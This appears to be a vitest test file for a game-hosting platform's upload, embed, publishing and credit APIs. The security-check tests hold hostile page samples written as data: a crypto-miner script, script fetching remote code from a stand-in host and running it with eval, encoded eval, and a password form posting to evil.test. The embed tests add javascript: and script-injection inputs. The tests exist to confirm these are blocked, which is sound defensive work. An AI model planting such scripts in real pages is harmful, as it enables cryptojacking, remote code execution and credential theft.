import type { FastifyInstance } from 'fastify';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { DraftReply, Game, GameCredit, OpenDrafts } from '../../src/api/records';
import type { Db } from '../db';
import { formData, media, uploadApp, type FormFile } from '../testing/upload';
import { addGame, addMember, addStudio, type Fixture } from '../testing/world';
import { zipOf } from '../testing/zip-writer';
import { mildestAnswers } from '../../src/api/rating.fixtures';

let app: FastifyInstance;
let db: Db;
let maker: Fixture;
let stranger: Fixture;
beforeEach(async () => {
  ({ app } = await uploadApp());
  db = app.platform.db;
  maker = addMember(db, { username: 'maker' });
  stranger = addMember(db, { username: 'stranger' });
});
afterEach(async () => {
  await app.close();
});

const json = (method: 'POST' | 'DELETE' | 'GET' | 'PUT', url: string, who: Fixture, payload?: object) =>
  app.inject({ method, url, headers: who.headers, ...(payload ? { payload } : {}) });
const send = (url: string, who: Fixture, files: FormFile[]) => {
  const form = formData(files);
  return app.inject({
    method: 'POST',
    url,
    headers: { ...who.headers, ...form.headers },
    payload: form.payload,
  });
};
const newDraft = async (who = maker, as?: string) =>
  (await json('POST', '/api/drafts', who, as ? { as } : {})).json<Game>();

/**
 * Starts from the mildest answer to each question and raises two of them, which gives a 12+ rating
 * with two descriptors. The publishing tests below rely on that result.
 */
const answers = { ...mildestAnswers, violence: 'fantasy', purchases: 'yes' };
const details = { title: 'Orbit', category: 'Arcade', hashtags: '#space', ratingAnswers: answers };

/** A draft with a single-page build and a picture cover, ready to publish. */
async function readyDraft(who = maker): Promise<string> {
  const { id } = await newDraft(who);
  // The replies are not looked at, so if an upload were refused the failure would appear later, as
  // a missing build or cover on publishing.
  await send(`/api/drafts/${id}/zip`, who, [{ name: 'game.html', data: '<!doctype html><p>play</p>' }]);
  await send(`/api/drafts/${id}/cover`, who, [{ name: 'cover.png', data: media.png }]);
  return id;
}

describe('drafts', () => {
  it('are made for oneself, or for a studio one belongs to, and refused for any other studio', async () => {
    const studio = addStudio(db, { username: 'crew', members: [[maker.id, 'member']] });
    const other = addStudio(db, { username: 'others' });
    expect(await newDraft()).toMatchObject({
      ownerId: maker.id,
      status: 'draft',
      author: { username: 'maker' },
    });
    // The draft belongs to the studio although maker created it, and a plain member does not count
    // as its owner even then.
    expect(await newDraft(maker, studio.id)).toMatchObject({
      ownerId: studio.id,
      viewer: { isOwner: false },
    });
    const refused = await json('POST', '/api/drafts', maker, { as: other.id });
    expect([refused.statusCode, refused.json()]).toEqual([
      403,
      { error: "You're not a member of that studio.", code: 'not_studio_member' },
    ]);
  });

  // Each case builds one request from a draft's id and sends it as stranger, with content that
  // would do for the owner. What is refused is therefore the sender and not the data.
  it.each<[string, (id: string) => Promise<{ statusCode: number; json: () => unknown }>]>([
    ['a build', (id) => send(`/api/drafts/${id}/zip`, stranger, [{ name: 'game.html', data: 'x' }])],
    ['an embed', (id) => json('POST', `/api/drafts/${id}/embed`, stranger, { url: 'https://example.com/' })],
    ['a cover', (id) => send(`/api/drafts/${id}/cover`, stranger, [{ name: 'c.png', data: media.png }])],
    [
      'a screenshot',
      (id) => send(`/api/drafts/${id}/screenshots`, stranger, [{ name: 's.png', data: media.png }]),
    ],
    ['a removed screenshot', (id) => json('DELETE', `/api/drafts/${id}/screenshots/0`, stranger)],
    ['a submission', (id) => json('POST', `/api/drafts/${id}/publish`, stranger, details)],
    [
      'a credit',
      (id) => json('POST', `/api/games/${id}/credits`, stranger, { username: 'stranger', role: '' }),
    ],
  ])(
    'belong to their owner: another member sending %s is told there is no such draft',
    async (_case, act) => {
      const id = await readyDraft();
      const res = await act(id);
      // The reply is 404 and not 403, so a stranger does not learn that the draft exists.
      expect([res.statusCode, res.json()]).toEqual([404, { error: 'Draft not found.' }]);
      // Read back as maker, because the stranger cannot see the draft. It shows that the refused
      // request left status and screenshots alone.
      expect((await json('GET', `/api/games/${id}`, maker)).json<Game>()).toMatchObject({
        status: 'draft',
        screenshots: [],
      });
    },
  );

  it('of a studio are open to the studio’s admins and to the member who made them', async () => {
    const admin = addMember(db, { username: 'boss' });
    const studio = addStudio(db, {
      username: 'crew',
      members: [
        [maker.id, 'member'],
        [admin.id, 'admin'],
      ],
    });
    const { id } = await newDraft(maker, studio.id);
    // Two different rights are covered: maker is a plain member but made the draft, while the
    // admin did not make it and has access through the role.
    for (const who of [maker, admin]) {
      const res = await json('POST', `/api/drafts/${id}/embed`, who, {
        url: 'https://games.example.com/orbit',
      });
      expect(res.statusCode).toBe(200);
    }
    // A member who left the studio leaves its drafts behind.
    db.prepare('DELETE FROM studio_members WHERE user_id = ?').run(maker.id);
    // Having made the draft is not enough: the right ends with the membership, so the request that
    // succeeded above now finds no draft.
    const gone = await json('POST', `/api/drafts/${id}/embed`, maker, {
      url: 'https://games.example.com/orbit',
    });
    expect(gone.statusCode).toBe(404);
  });
});

describe('a build upload', () => {
  it('turns a single page into the index page of a build of its own', async () => {
    const { id } = await newDraft();
    const res = await send(`/api/drafts/${id}/zip`, maker, [
      { name: 'Orbit.HTM', data: '<!doctype html><p>hi</p>' },
    ]);
    expect(res.json<Game>().source).toMatchObject({
      type: 'hosted',
      fileName: 'Orbit.HTM',
      files: 1,
      bytes: 24,
    });
    expect(res.json<Game>().source?.url).toMatch(
      /^http:\/\/g-[0-9a-f]{32}\.localhost:8788\/preview\/[^/]+\/b[0-9a-f]+\/index\.html$/,
    );
  });

  it('gives every build of one game the same origin, and each game its own', async () => {
    const origin = async (id: string) => {
      const res = await send(`/api/drafts/${id}/zip`, maker, [{ name: 'g.html', data: 'x' }]);
      return new URL(res.json<Game>().source?.url ?? '').origin;
    };
    const a = (await newDraft()).id;
    const first = await origin(a);
    expect(await origin(a)).toBe(first);
    // A second draft only once the first has something in it: an empty one would be handed back.
    const b = (await newDraft()).id;
    expect(await origin(b)).not.toBe(first);
  });

  // The last case is one byte over 50 MB, the smallest size that has to be refused, and it answers
  // 413 where the others answer 400.
  it.each([
    ['no file at all', [], 400, 'Choose a .zip or .html file.'],
    ['a file of another kind', [{ name: 'game.rar', data: 'Rar!' }], 400, 'Only .zip or .html files.'],
    [
      'a file over 50 MB',
      [{ name: 'big.html', data: Buffer.alloc(50 * 1024 * 1024 + 1) }],
      413,
      'File is too large.',
    ],
  ])('refuses %s', async (_case, files, status, message) => {
    const { id } = await newDraft();
    // A form without files would be an odd request to build, so the empty case is sent as JSON
    // instead and must still get the message about choosing a file.
    const res = files.length
      ? await send(`/api/drafts/${id}/zip`, maker, files)
      : await json('POST', `/api/drafts/${id}/zip`, maker, {});
    expect([res.statusCode, res.json<{ error: string }>().error]).toEqual([status, message]);
  });

  // The middle value of each case is the rule that has to be named in the findings, so a page
  // blocked for a different reason still fails the test.
  it.each([
    [
      'a crypto-miner',
      'crypto-miner',
      '<script>var miner = new CoinHive.Anonymous("key"); miner.start();</script>',
    ],
    [
      'remote code run by eval',
      'remote-eval',
      '<script>fetch("https://x.test/p.js").then(r => r.text()).then(eval)</script>',
    ],
    [
      'remote code run by Function',
      'remote-eval',
      '<script>new Function(await (await fetch("//x.test/p")).text())()</script>',
    ],
    ['encoded code run by eval', 'obfuscated-eval', '<script>eval(atob("YWxlcnQoMSk="))</script>'],
    [
      'a password form posting off-site',
      'credential-form',
      '<form action="https://evil.test/steal"><input type="password" name="p"></form>',
    ],
  ])(
    'is blocked by the security check when it holds %s, with the check in the reply',
    async (_case, rule, page) => {
      const { id } = await newDraft();
      const res = await send(`/api/drafts/${id}/zip`, maker, [
        { name: 'game.zip', data: zipOf({ 'index.html': page, 'ok.js': '1' }) },
      ]);
      expect(res.statusCode).toBe(422);
      // The findings are matched loosely: further ones may be present, as long as the expected
      // rule appears at danger level for index.html.
      expect(res.json()).toMatchObject({
        error: 'Upload blocked by the security check.',
        scan: {
          level: 'danger',
          engines: ['pattern rules', 'build structure'],
          findings: expect.arrayContaining([
            expect.objectContaining({ level: 'danger', rule, file: 'index.html' }),
          ]),
        },
      });
      // A blocked upload must not become the draft's build, so the game still has no source
      // afterwards.
      expect((await json('GET', `/api/games/${id}`, maker)).json<Game>().source).toBeUndefined();
    },
  );

  it('passes what only moderators need to look at, and shows the check to the owner alone', async () => {
    const { id } = await newDraft();
    // This form posts to its own site, so the password field earns a warning and not the danger
    // level of a form that posts elsewhere.
    const page =
      '<form action="/login"><input type="password"></form><script src="https://cdn.test/lib.js"></script>';
    // The third file is there to raise nothing: evaluateScore merely begins with "eval", and a
    // rule matching that prefix would add a finding to the exact list below.
    const res = await send(`/api/drafts/${id}/zip`, maker, [
      {
        name: 'game.zip',
        data: zipOf({ 'index.html': page, 'tools/setup.exe': 'MZ', 'evaluate.js': 'p.then(evaluateScore)' }),
      },
    ]);
    expect(res.statusCode).toBe(200);
    // The overall level is that of the gravest finding, here a warning above an info. Unlike
    // danger, it lets the upload through. The comparison is exact, so the order of the findings
    // matters as well.
    expect(res.json<Game>().source?.scan).toEqual({
      level: 'warning',
      engines: ['pattern rules', 'build structure'],
      findings: [
        {
          level: 'warning',
          rule: 'password-field',
          file: 'index.html',
          detail: 'Asks players for a password.',
        },
        {
          level: 'info',
          rule: 'outside-script',
          file: 'index.html',
          detail: 'Loads scripts from another site.',
        },
        {
          level: 'warning',
          rule: 'program-file',
          file: 'tools/setup.exe',
          detail: 'A program file, not part of a web game.',
        },
      ],
    });
  });
});

describe('an embed', () => {
  it.each([
    ['an https address', 'https://games.example.com/orbit?x=1', 'https://games.example.com/orbit?x=1'],
    [
      'an embed code, of which only the frame’s address is kept',
      '<iframe onload="alert(1)" src="https://itch.example/embed/42?a=1&amp;b=2" width="640"></iframe><script>alert(2)</script>',
      'https://itch.example/embed/42?a=1&b=2',
    ],
  ])('is kept from %s', async (_case, url, kept) => {
    const { id } = await newDraft();
    const res = await json('POST', `/api/drafts/${id}/embed`, maker, { url });
    // The match is exact, so nothing else of the pasted code may be kept. For the frame, &amp;
    // becomes & because the address is written as an HTML attribute there.
    expect(res.json<Game>().source).toEqual({ type: 'embed', url: kept });
  });

  // The refused addresses fall into kinds: schemes other than https, the platform's own origins,
  // an address carrying a login, and text with no usable address. They share one message.
  it.each([
    ['plain http', 'http://games.example.com/'],
    ['a script address', 'javascript:alert(1)'],
    ['a data address', 'data:text/html,<script>alert(1)</script>'],
    ['the client’s origin', 'https://localhost:4173/'],
    ['the API’s origin', 'https://127.0.0.1:8787/api/me'],
    ['a game’s origin', 'https://g-0123456789abcdef0123456789abcdef.localhost:8788/b1/index.html'],
    ['an address with a password in it', 'https://user:pw@games.example.com/'],
    ['an embed code without an address', '<iframe width="5"></iframe>'],
    ['words', 'my game'],
  ])('is refused for %s', async (_case, url) => {
    const { id } = await newDraft();
    const res = await json('POST', `/api/drafts/${id}/embed`, maker, { url });
    expect([res.statusCode, res.json<{ error: string }>().error]).toEqual([
      400,
      'Paste an https:// game URL or an <iframe> embed code.',
    ]);
  });
});

describe('covers and screenshots', () => {
  // The last case holds PNG data under an .mp4 name and must come out as an image, so neither the
  // name nor its ending may decide the type.
  it.each([
    [
      'a video, with the poster sent beside it',
      [
        { name: 'c.mp4', data: media.mp4 },
        { field: 'poster', name: 'poster.jpg', data: media.jpeg },
      ],
      'video',
      true,
    ],
    ['a WebM video', [{ name: 'c.webm', data: media.webm }], 'video', false],
    ['a GIF', [{ name: 'c.gif', data: media.gif }], 'gif', false],
    ['a picture named like a video', [{ name: 'c.mp4', data: media.png }], 'image', false],
  ])('take a cover by its bytes: %s', async (_case, files, type, poster) => {
    const { id } = await newDraft();
    const cover = (await send(`/api/drafts/${id}/cover`, maker, files)).json<Game>().cover;
    expect(cover?.type).toBe(type);
    // The stored name is made of hex digits, so nothing of the name the maker chose ends up in the
    // address.
    expect(cover?.url).toMatch(/^\/media\/games\/g-[0-9a-f]{32}\/[0-9a-f]+\.(mp4|webm|gif|png)$/);
    // Just the first case sends a poster. A video without one is accepted and simply has no
    // poster.
    expect(cover?.poster !== undefined).toBe(poster);
    // The address is fetched without any login, as a plain browser request for a picture would be.
    const file = await app.inject({ method: 'GET', url: cover?.url ?? '' });
    expect(file.statusCode).toBe(200);
  });

  it('refuse a cover that is no picture or video, whatever its name', async () => {
    const { id } = await newDraft();
    const res = await send(`/api/drafts/${id}/cover`, maker, [
      { name: 'cover.png', data: '<script>alert(1)</script>' },
    ]);
    expect([res.statusCode, res.json<{ error: string }>().error]).toEqual([
      400,
      'Cover must be a video (mp4/webm/mov), gif or image.',
    ]);
  });

  it('take five pictures at most, refuse anything else, and remove one by its position', async () => {
    const { id } = await newDraft();
    // The name says .png each time, whatever the bytes are, so a refusal can come only from the
    // content.
    const add = (data: Buffer) => send(`/api/drafts/${id}/screenshots`, maker, [{ name: 'shot.png', data }]);
    // Tried before the list is filled, so that the message about the kind of file is not masked by
    // the one about the limit.
    const notPicture = await add(media.mp4);
    expect(notPicture.json<{ error: string }>().error).toBe(
      'Screenshots must be images (PNG, JPG, WebP or GIF).',
    );
    let shots: { url: string }[] = [];
    // The pictures go one after another because each reply carries the whole list so far; the last
    // one holds all five. The first and last have the same bytes and still count as two.
    for (const picture of [media.png, media.jpeg, media.webp, media.gif, media.png])
      shots = (await add(picture)).json<Game>().screenshots;
    expect(shots).toHaveLength(5);
    const sixth = await add(media.png);
    expect([sixth.statusCode, sixth.json<{ error: string }>().error]).toEqual([400, 'Up to 5 screenshots.']);

    const removed = await json('DELETE', `/api/drafts/${id}/screenshots/1`, maker);
    // Positions count from 0, so removing 1 leaves the old 0, 2, 3 and 4, moved together with no
    // gap.
    expect(removed.json<Game>().screenshots).toEqual([shots[0], ...shots.slice(2)]);
    // Four pictures are left at positions 0 to 3, so 4 is just past the end. A negative number and
    // a word must be answered the same way and remove nothing.
    for (const position of ['4', '-1', 'x']) {
      expect((await json('DELETE', `/api/drafts/${id}/screenshots/${position}`, maker)).statusCode).toBe(404);
    }
  });
});

describe('publishing', () => {
  // Each case starts from a draft that could be published and spoils one thing, in the row through
  // arrange or in the form. An undefined answer drops out of the JSON, so that question arrives
  // unanswered. In the last case the row asks for 16+ while the answers give 12+.
  it.each<[string, (id: string) => void, object, string]>([
    [
      'no build',
      (id) => db.prepare('UPDATE games SET source_type = NULL, source_url = NULL WHERE id = ?').run(id),
      details,
      'Add the game (zip/html or embed link) first.',
    ],
    [
      'no cover',
      (id) => db.prepare('UPDATE games SET cover_type = NULL, cover_url = NULL WHERE id = ?').run(id),
      details,
      'Add a cover video (max 20s) or gif.',
    ],
    ['a blank title', () => undefined, { ...details, title: '   ' }, 'Give your game a title.'],
    ['no category', () => undefined, { ...details, category: 'Nonsense' }, 'Pick a category.'],
    [
      'an unanswered question',
      () => undefined,
      { ...details, ratingAnswers: { ...answers, fear: undefined } },
      'Answer every question of the content rating.',
    ],
    [
      'an answer the platform does not host',
      () => undefined,
      { ...details, ratingAnswers: { ...answers, gambling: 'real' } },
      "This content isn't allowed on the platform.",
    ],
    [
      'answers milder than the moderators asked for',
      (id) => db.prepare("UPDATE games SET rating_suggested = '16' WHERE id = ?").run(id),
      details,
      'Moderators rated this game 16+. Check your answers: they currently give 12+.',
    ],
  ])('refuses a game with %s', async (_case, arrange, body, message) => {
    const id = await readyDraft();
    arrange(id);
    const res = await json('POST', `/api/drafts/${id}/publish`, maker, body);
    expect([res.statusCode, res.json<{ error: string }>().error]).toEqual([400, message]);
    // The stored status is read as well, since a submission that was refused after the row had
    // changed would still answer 400.
    expect(db.prepare('SELECT status FROM games WHERE id = ?').get(id)).toEqual({ status: 'draft' });
  });

  it.each([
    ['rejected', 'This game was rejected and can no longer be submitted. You can appeal the decision.'],
    ['removed', 'This game was removed by moderators.'],
  ])('refuses a %s game, and any change to it', async (status, message) => {
    const id = await readyDraft();
    // The status is written directly, which reaches the state without going through moderation.
    // Both states block submission, each with its own message, and share one message for edits.
    db.prepare('UPDATE games SET status = ? WHERE id = ?').run(status, id);
    const res = await json('POST', `/api/drafts/${id}/publish`, maker, details);
    expect([res.statusCode, res.json<{ error: string }>().error]).toEqual([409, message]);
    const edit = await json('POST', `/api/drafts/${id}/embed`, maker, { url: 'https://example.com/' });
    expect(edit.json<{ error: string }>().error).toBe('This game can no longer be edited.');
  });

  it('queues a new creator’s game, rated by its answers, with the tags of the form and the description', async () => {
    const id = await readyDraft();
    // The form sends "#space" and the description holds "#Far"; the tags come out together,
    // without the sign and in lower case. The odd size is corrected rather than refused: a width
    // of 2000 comes down to 1280, and a height that is no number becomes 720.
    const res = await json('POST', `/api/drafts/${id}/publish`, maker, {
      ...details,
      description: 'Fly #Far',
      desktopLayout: 'custom',
      desktopSize: { w: 2000, h: 'x' },
    });
    expect(res.json<Game>()).toMatchObject({
      status: 'pending',
      title: 'Orbit',
      hashtags: ['space', 'far'],
      desktopSize: { w: 1280, h: 720 },
      rating: { age: '12', descriptors: ['Fantasy violence', 'In-game purchases'] },
    });
    // A first submission changes the game itself, so no separate revision may appear while it
    // waits.
    expect(res.json<Game>().revision).toBeUndefined();
  });

  it('puts a trusted creator’s game live at once, and counts the publication once', async () => {
    // Three live games are what lets the next one skip the queue here. They are added straight to
    // the database, so they leave no publish events to disturb the count below.
    for (let n = 0; n < 3; n += 1) addGame(db, maker.id);
    const id = await readyDraft();
    const res = await json('POST', `/api/drafts/${id}/publish`, maker, details);
    expect(res.json<Game>()).toMatchObject({ status: 'published' });
    expect(res.json<Game>().revision).toBeUndefined();
    // Submitting a game that is live already is an update, which must not earn a second publish
    // event.
    await json('POST', `/api/drafts/${id}/publish`, maker, { ...details, title: 'Again' });
    const publications = db
      .prepare("SELECT game_id FROM reward_events WHERE user_id = ? AND kind = 'publish'")
      .all(maker.id);
    expect(publications).toEqual([{ game_id: id }]);
  });

  // Edits to a live game collect in a revision beside it. The upload opens one with status
  // "editing", submitting turns it to "pending", and the game's own title and source stay as they
  // were throughout.
  it('keeps a live game as it is while its update waits for review', async () => {
    const id = addGame(db, maker.id, {
      title: 'Live',
      source_url: 'http://g-x.localhost:8788/b0/index.html',
    });
    // A single finished game is too few for this update to go live at once, so it has to wait for
    // review.
    const upload = await send(`/api/drafts/${id}/zip`, maker, [{ name: 'v2.html', data: '<p>v2</p>' }]);
    expect(upload.json<Game>()).toMatchObject({
      title: 'Live',
      source: { fileName: 'game.zip' },
      revision: { status: 'editing', source: { fileName: 'v2.html' } },
    });
    const sent = (
      await json('POST', `/api/drafts/${id}/publish`, maker, { ...details, title: 'Live 2' })
    ).json<Game>();
    expect(sent).toMatchObject({
      status: 'published',
      title: 'Live',
      revision: { status: 'pending', title: 'Live 2' },
    });
    // A stranger must get the live title and build and no sign of the waiting update, which only
    // the maker's replies above contain.
    const seen = (await json('GET', `/api/games/${id}`, stranger)).json<Game>();
    expect([seen.title, seen.source?.url, seen.revision]).toEqual([
      'Live',
      'http://g-x.localhost:8788/b0/index.html',
      undefined,
    ]);
  });
});

describe('what the creator keeps with a draft', () => {
  const opened = async (id: string, who = maker) => json('GET', `/api/drafts/${id}`, who);

  it('keeps the details and every answer until the submission makes them the game’s own', async () => {
    const id = await readyDraft();
    const partial = { ...details, description: 'Fly', ratingAnswers: { violence: 'fantasy' } };
    expect((await json('PUT', `/api/drafts/${id}/form`, maker, partial)).json()).toEqual({ ok: true });
    expect((await opened(id)).json<DraftReply>()).toMatchObject({
      game: { id, title: '' },
      saved: {
        title: 'Orbit',
        hashtags: '#space',
        description: 'Fly',
        ratingAnswers: { violence: 'fantasy' },
      },
    });
    // The list names the draft by what was typed, not "Untitled".
    const list = (await json('GET', '/api/drafts', maker)).json<OpenDrafts>();
    expect(list).toEqual({ items: [expect.objectContaining({ id, title: 'Orbit' })], trusted: false });

    await json('POST', `/api/drafts/${id}/publish`, maker, details);
    expect((await opened(id)).json<DraftReply>().saved).toBeUndefined();
  });

  it('keeps what a refused submission carried', async () => {
    const id = await readyDraft();
    db.prepare("UPDATE games SET status = 'changes_requested', rating_suggested = '16' WHERE id = ?").run(id);
    const refused = await json('POST', `/api/drafts/${id}/publish`, maker, {
      ...details,
      category: 'Puzzle',
    });
    expect(refused.statusCode).toBe(400);
    expect((await opened(id)).json<DraftReply>().saved).toMatchObject({ category: 'Puzzle', title: 'Orbit' });
  });

  it('hands back the empty draft a failed first upload left, instead of making another', async () => {
    const first = await newDraft();
    const refused = await send(`/api/drafts/${first.id}/zip`, maker, [{ name: 'x.zip', data: 'not a zip' }]);
    expect(refused.statusCode).toBe(400);
    expect((await newDraft()).id).toBe(first.id);
    await send(`/api/drafts/${first.id}/zip`, maker, [{ name: 'game.html', data: '<p>play</p>' }]);
    expect((await newDraft()).id).not.toBe(first.id);
    // Only the one with something in it is offered to continue.
    const list = (await json('GET', '/api/drafts', maker)).json<OpenDrafts>();
    expect(list.items.map((game) => game.id)).toEqual([first.id]);
  });

  it.each<[string, (id: string) => void, number, string]>([
    ['another creator’s live game', () => undefined, 403, "Only the game's creator can edit it."],
    [
      'another creator’s draft',
      (id) => db.prepare("UPDATE games SET status = 'draft' WHERE id = ?").run(id),
      404,
      'Draft not found.',
    ],
  ])('opens %s to nobody else', async (_case, arrange, status, message) => {
    const id = addGame(db, stranger.id);
    arrange(id);
    const res = await opened(id);
    expect([res.statusCode, res.json<{ error: string }>().error]).toEqual([status, message]);
    const save = await json('PUT', `/api/drafts/${id}/form`, maker, details);
    expect(save.statusCode).toBe(404);
  });

  it('opens no rejected game for editing', async () => {
    const id = addGame(db, maker.id, { status: 'rejected' });
    const res = await opened(id);
    expect([res.statusCode, res.json<{ error: string }>().error]).toEqual([
      409,
      'This game can no longer be edited.',
    ]);
  });
});

describe('credits', () => {
  it('ask the credited account, and refuse unknown, owner and repeated names', async () => {
    const id = await readyDraft();
    const studio = addStudio(db, { username: 'crew', members: [[stranger.id, 'owner']] });
    const credit = (username: string) =>
      json('POST', `/api/games/${id}/credits`, maker, { username, role: '' });
    // The name is given with an @ sign and still finds the studio. The credit starts as pending,
    // because the other side has yet to agree.
    const added = (await credit('@crew')).json<GameCredit[]>();
    expect(added).toEqual([
      {
        targetId: studio.id,
        target: expect.objectContaining({ username: 'crew' }),
        kind: 'studio',
        status: 'pending',
      },
    ]);
    // A studio cannot answer by itself, so the request goes to its owner, with the studio's id to
    // show on whose behalf.
    expect(db.prepare("SELECT user_id, studio_id FROM activity WHERE type = 'credit_request'").all()).toEqual(
      [{ user_id: stranger.id, studio_id: studio.id }],
    );
    // The order matters: "crew" counts as credited because of the request above, although that is
    // still pending. Leaving out the @ this time must lead to the same account.
    for (const [name, message] of [
      ['nobody', 'User or studio not found.'],
      ['maker', 'The owner is already credited.'],
      ['crew', 'Already credited.'],
    ]) {
      expect((await credit(name!)).json<{ error: string }>().error).toBe(message);
    }
  });
});
